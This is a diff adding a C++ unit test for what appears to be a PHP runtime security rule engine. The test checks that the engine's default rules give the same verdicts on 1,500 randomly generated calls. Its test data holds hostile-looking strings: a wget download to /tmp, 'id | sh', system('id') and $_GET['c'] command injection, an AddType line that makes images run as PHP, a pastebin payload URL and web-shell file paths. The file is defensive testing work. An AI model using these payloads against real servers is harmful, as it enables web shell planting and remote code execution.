@@ -8,6 +8,8 @@
 #include <gtest/gtest.h>
 
 #include <cstring>
+#include <iterator>
+#include <random>
 #include <string>
 #include <vector>
 
@@ -213,6 +215,46 @@ TEST(DecisionDifferential, ScenarioAndExampleRulesAgreeOnEveryCall) {
                                  {0, 2}, {0, 2});
         }
     }
+}
+
+// The default rule set, with calls of its hooked functions carrying the
+// parameters its conditions look at, from scripts its script conditions
+// name: the index's function, script and parameter filters must keep
+// every verdict.
+TEST(DecisionDifferential, DefaultRulesAgreeOnEveryCall) {
+    installed_rules rules(std::string(EXAMPLES_DIR) + "/../rules");
+    ASSERT_TRUE(rules.ok());
+    tavo_test::attached_rules attached(rules);
+    ASSERT_TRUE(attached.ok());
+    tavo_recognizer_result first;
+    tavo_check_chain_rinit(&first, 0, 0, 0, "/srv/www/index.php");
+    ASSERT_NE(tavo::current_rule_index(), nullptr);
+    const struct {
+        const char* function;
+        char letter;
+    } functions[] = {{"eval", 'E'},        {"base64_decode", 'D'}, {"include", 'I'},  {"require_once", 'I'},
+                     {"system", 'S'},      {"popen", 'S'},         {"fopen", 'W'},    {"file_get_contents", 'W'},
+                     {"file_put_contents", 'W'}, {"copy", 'W'},    {"move_uploaded_file", 'W'}, {"fwrite", 'W'},
+                     {"fsockopen", 'N'},   {"curl_exec", 'U'},     {"mail", 'M'},     {"strlen", 'X'}};
+    const char* const params[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "eval($x);", "587", "127.0.0.1",
+                                  "/srv/www/wp-content/uploads/2024/12/x.php", "/tmp/phpA1b2C3", "/tmp/x.php",
+                                  "/srv/www/.user.ini", "AddType application/x-httpd-php .jpg", "<?php return 42;",
+                                  "w", "r", "a+", "x", "php://input", "https://pastebin.com/raw/x",
+                                  "http://example.com/", "id | sh", "wget http://e.example/x -O /tmp/x", "", "GIF89a"};
+    const char* const scripts[] = {"/srv/www/index.php", "/srv/www/wp-content/uploads/2024/12/relay.php",
+                                   "/srv/www/wso.php", "/tmp/phpA1b2C3", "/srv/www/wp-admin/includes/misc.php"};
+    std::mt19937 rng(7);
+    std::vector<generated_call> request;
+    for (int n = 0; n < 1500; ++n) {
+        const auto& f = functions[rng() % std::size(functions)];
+        std::string text = std::string(1, f.letter) + "|";
+        for (int k = static_cast<int>(rng() % 4); k > 0; --k) text += std::string(1, "EDISWNUM"[rng() % 8]) + "|";
+        std::vector<std::string> args;
+        for (int p = static_cast<int>(rng() % 4); p > 0; --p) args.emplace_back(params[rng() % std::size(params)]);
+        request.push_back({f.function, text, args});
+    }
+    std::vector<const char*> script_list(std::begin(scripts), std::end(scripts));
+    EXPECT_GT(expect_same_verdicts(request, script_list, {0, 3}, {0}), 0);
 }
 
 // Rules whose expressions hold verbs: with start optimisations,
